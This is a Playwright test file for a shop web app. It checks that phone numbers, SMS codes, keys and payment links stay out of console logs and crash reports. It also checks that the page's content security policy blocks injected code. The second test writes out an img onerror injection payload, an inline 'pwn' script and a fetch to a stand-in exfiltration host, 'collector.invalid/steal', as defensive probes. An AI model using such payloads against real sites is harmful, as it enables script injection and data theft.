import type { ConsoleMessage, Page } from '@playwright/test';
import { PRODUCTS } from '../server/src/seed/products';
import { expect, test } from './fixtures';
import { REGISTERED } from './fixtures/sign_in';
import { appDialog, closeDialog } from './reliability_support';

// Checks after the mobile verification standard that the shop screens can show: nothing secret or
// personal reaches the console or the crash reports, and the page's own policy is a live second wall.

const API_KEY = 'dev-api-key';
const AUTH = 'dev-auth-token';

/** Everything the app writes to the console, with the arguments' own texts. */
function captureConsole(page: Page): string[] {
  // Returned at once and filled later by the listeners, so the caller reads it when the walk is
  // over.
  const lines: string[] = [];
  const take = async (message: ConsoleMessage) => {
    // message.text() may shorten objects, so each argument is read in the page as well. An Error
    // would become {} in JSON, hence its message and stack. If the page has navigated away
    // meanwhile, the argument counts as empty text.
    const args = await Promise.all(
      message
        .args()
        .map((arg) =>
          arg
            .evaluate((value) =>
              value instanceof Error ? `${value.message} ${value.stack ?? ''}` : JSON.stringify(value),
            )
            .catch(() => ''),
        ),
    );
    lines.push(`${message.type()}: ${message.text()} ${args.join(' ')}`);
  };
  page.on('console', (message) => void take(message));
  page.on('pageerror', (error) => lines.push(`pageerror: ${error.message} ${error.stack ?? ''}`));
  return lines;
}

test('no phone number, SMS code, key or payment address reaches the console or the crash reports', async ({
  page,
  context,
  standIn,
}) => {
  test.setTimeout(60_000);
  const lines = captureConsole(page);
  await context.route('**/dev/pay/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>pay</title>' }),
  );

  // Buy, sign in with a wrong code first, then the right one.
  await page.goto(`/home/products/product?url=${PRODUCTS[0].url}&popHome=false`);
  await page.getByTestId('buy').click();
  await page.getByTestId('tab-cart').click();
  await page.getByTestId('cart-checkout').click();
  await expect(page).toHaveURL(/\/profile\/auth$/);
  const phone = page.getByTestId('phone-input');
  await phone.click();
  await phone.pressSequentially(REGISTERED.national);
  await page.getByTestId('sign-in-next').click();
  const wrong = standIn.smsCode === '000000' ? '111111' : '000000';
  await page.getByTestId('sign-in-code').locator('input').first().click();
  await page.keyboard.type(wrong);
  await expect(appDialog(page)).toBeVisible();
  await closeDialog(page);
  // The wrong code is cleared away.
  await page.getByTestId('sign-in-code').locator('input').first().click();
  await page.keyboard.type(standIn.smsCode);
  await expect(page).toHaveURL(/\/checkout$/);

  // An order that fails once, then one paid outside the app.
  await page.getByRole('radio', { name: 'CLICK' }).click();
  await page.getByRole('button', { name: 'Самовывоз' }).click();
  standIn.fault('/create-order', { status: 500, message: 'Платёжный шлюз недоступен', times: 1 });
  await page.getByTestId('checkout-order').click();
  await closeDialog(page);
  await page.getByTestId('checkout-order').click();
  await expect(page.getByTestId('order-success-page')).toBeVisible();
  const order = standIn.state.orders.reduce((latest, o) => (o.id > latest.id ? o : latest));
  const popup = context.waitForEvent('page');
  await page.getByTestId('order-pay').click();
  await (await popup).close();
  await page.goto('/profile');
  await expect(page.getByTestId('profile-body')).toBeVisible();
  // An error nobody handles goes to the crash reports.
  await page.evaluate(() => setTimeout(() => Promise.reject(new Error('late failure'))));
  await expect.poll(() => JSON.stringify(standIn.state.crashReports)).toContain('late failure');

  // The capture does hear the app: the crash report is echoed on the console.
  await expect.poll(() => lines.join('\n')).toContain('late failure');
  const written = [...lines, JSON.stringify(standIn.state.crashReports)].join('\n');
  for (const secret of [
    REGISTERED.phone,
    REGISTERED.national,
    '90 123-45-67',
    '123-45-67',
    standIn.smsCode,
    wrong,
    API_KEY,
    AUTH,
    `/dev/pay/${order.id}`,
  ])
    expect(written, `"${secret}" was written out`).not.toContain(secret);
});

test('the page policy keeps out inline code and every host it was not built for', async ({ page }) => {
  await page.goto('/');
  await expect(page.getByTestId('main-page-content')).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const violations: string[] = [];
    // Listens before the attempts, since the events are not replayed.
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
    const ran: string[] = [];
    Object.assign(window, { pwn: (what: string) => ran.push(what) });
    const box = document.createElement('div');
    // The handler on a broken image would run even through innerHTML, where a script tag would
    // not; that is why the script below is built as an element.
    box.innerHTML = '<img src="x" onerror="pwn(\'handler\')">';
    document.body.append(box);
    const script = document.createElement('script');
    script.textContent = 'pwn("inline")';
    document.body.append(script);
    const fetched = await fetch('https://collector.invalid/steal').then(
      () => 'sent',
      () => 'blocked',
    );
    // Violation events and the image's error arrive asynchronously, so they get a moment before
    // the results are read.
    await new Promise((resolve) => setTimeout(resolve, 300));
    box.remove();
    script.remove();
    return { ran, violations: [...new Set(violations)].sort(), fetched };
  });
  expect(outcome.ran).toEqual([]);
  expect(outcome.fetched).toBe('blocked');
  // A host under .invalid never resolves, so a failed fetch alone proves little; connect-src in
  // this list shows that the policy stopped it.
  expect(outcome.violations).toEqual(
    expect.arrayContaining(['connect-src', 'script-src-attr', 'script-src-elem']),
  );
});
